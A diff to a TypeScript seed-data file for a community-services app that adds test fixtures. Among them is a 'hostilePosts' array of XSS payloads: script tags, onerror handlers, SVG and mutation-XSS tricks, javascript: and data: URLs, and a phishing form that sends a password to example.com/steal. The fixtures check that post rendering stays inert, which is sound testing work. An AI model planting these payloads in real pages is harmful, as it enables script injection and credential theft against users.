@@ -134,10 +134,12 @@ export const addresses = [
   { erRecipient: '林建华', erPhone: '13800000011', erAddress: 'Kelvale港社区服务中心', erHouseCode: '1楼大厅', erAddressDetail: '浙江省Kelvale市湖滨区港湾路16号', erLonLat: '120.159846,30.262101', default: 0 },
 ]
 
+// Markup in a message is text: the messages screen shows it as it stands.
 export const messages = [
   { title: '订单已接单', content: '您预约的日常保洁已由服务者接单，请保持电话畅通。' },
   { title: '圈子审核通过', content: '您发布的帖子《楼下花园的月季开了》已通过审核。' },
   { title: '系统通知', content: '社区服务中心本周六上午九点开展免费义诊，欢迎参加。' },
+  { title: '格式提示', content: '帖子里可以用<b>加粗</b>和<a href="javascript:alert(1)">链接</a>，消息里照原样显示。' },
 ]
 
 export interface PostSeed {
@@ -175,4 +177,34 @@ export const posts: PostSeed[] = [
   { category: 40104, title: '暑期儿童托管志愿者', paragraphs: ['社区将开设暑期托管班，招募大学生志愿者辅导作业。'], pictures: 1 },
   { category: 40104, title: '旧衣捐赠箱开放', paragraphs: ['南门新设旧衣捐赠箱，衣物清洗后请打包投放。'], pictures: 1 },
   { category: 40104, title: '志愿服务时长可兑换礼品', paragraphs: ['累计服务满二十小时可兑换米面油等生活用品。'], pictures: 1 },
+]
+
+/** The resident's posts that the public list does not show: 0 under review, −1 refused. */
+export const residentPendingPosts: (PostSeed & { status: number })[] = [
+  { category: 40102, title: '小区停车位改造建议', paragraphs: ['建议把北门空地改成临时停车位，晚上车实在太多了。'], pictures: 1, status: 0 },
+  { category: 40103, title: '二手自行车转让', paragraphs: ['九成新儿童自行车一辆，有意者私聊。'], pictures: 0, status: -1 },
+]
+
+// Hostile bodies: every screen that shows a body must show these without running anything. The scripts
+// would set window.__circleXss, which the end-to-end scenarios watch.
+export const hostilePosts: { category: number; title: string; body: string }[] = [
+  {
+    category: 40103,
+    title: '安全检查：含脚本的帖子',
+    body:
+      '<p>这篇帖子里藏着脚本，阅读时什么也不应发生。</p><script>window.__circleXss=1</script>' +
+      '<p><img src="x" onerror="window.__circleXss=1" alt="图像"></p>' +
+      '<p><svg><script>window.__circleXss=1</script><a xlink:href="javascript:window.__circleXss=1"><text>svg</text></a></svg></p>' +
+      '<math><mtext><table><mglyph><style><img src=x onerror=window.__circleXss=1>' +
+      '<noscript><p title="</noscript><img src=x onerror=window.__circleXss=1>">',
+  },
+  {
+    category: 40103,
+    title: '安全检查：可疑链接与表单',
+    body:
+      '<p><a href="javascript:window.__circleXss=1">点我领取红包</a></p>' +
+      '<p><a href="data:text/html,<script>window.__circleXss=1</script>">查看详情</a></p>' +
+      '<form action="https://example.com/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>' +
+      '<iframe src="javascript:window.__circleXss=1"></iframe><p onclick="window.__circleXss=1">正文到此结束。</p>',
+  },
 ]
